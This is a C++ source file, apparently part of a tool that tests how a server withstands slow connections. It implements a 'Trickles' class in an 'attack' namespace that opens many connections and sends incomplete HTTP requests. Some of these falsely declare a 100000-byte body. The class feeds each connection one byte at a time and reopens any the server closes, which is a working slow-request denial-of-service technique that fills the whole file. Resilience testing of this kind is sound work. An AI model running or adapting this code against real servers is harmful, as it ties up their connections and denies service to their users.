#include "attack/trickles.h"

#include <poll.h>

namespace attack {
namespace {

// The first line of a batch that never ends: its body is far longer than what is ever sent.
constexpr char kRequestLine[] = "POST /batch HTTP/1.1\r\n";
constexpr char kRestOfRequest[] =
    "Host: 127.0.0.1\r\nContent-Type: application/json\r\nContent-Length: 100000\r\n\r\n{\"session\": \"";

}  // namespace

Trickles::~Trickles() = default;

void Trickles::open(const std::string& address) {
    Trickle trickle{Connection(address, target_), address, kRequestLine};
    if (++opened_ % 2 == 0) trickle.head += kRestOfRequest;
    if (!trickle.connection.open()) {
        ++refused_;
        return;
    }
    open_.push_back(std::move(trickle));
}

void Trickles::turn() {
    std::vector<pollfd> polled;
    for (const Trickle& trickle : open_) {
        polled.push_back({trickle.connection.socket(), trickle.connection.events(POLLIN | POLLOUT), 0});
    }
    ::poll(polled.data(), polled.size(), 0);
    std::vector<std::string> replace;
    std::erase_if(open_, [&, at = std::size_t{0}](Trickle& trickle) mutable {
        const short events = trickle.connection.happened(polled[at++].revents);
        // Over TLS what comes may be the handshake's own; it is over once the server answers or closes.
        char answer = 0;
        const bool over =
            (events & (POLLERR | POLLHUP)) || ((events & POLLIN) && trickle.connection.receive(&answer, 1) != 0);
        if (!over && !(events & POLLOUT)) return false;  // still connecting
        if (!over) {
            const std::string_view next = trickle.started ? std::string_view("A") : trickle.head;
            const ssize_t sent = trickle.connection.send(next.data(), next.size());
            if (sent > 0) trickle.started = true;
            if (sent >= 0) return false;  // none could go yet: the handshake goes on, or the socket is full
        }
        // Closed before it could send a byte: turned away rather than timed out.
        (trickle.started ? closed_ : refused_) += 1;
        trickle.connection.close();
        if (replace_) replace.push_back(trickle.address);
        return true;
    });
    for (const std::string& address : replace) open(address);
}

}  // namespace attack
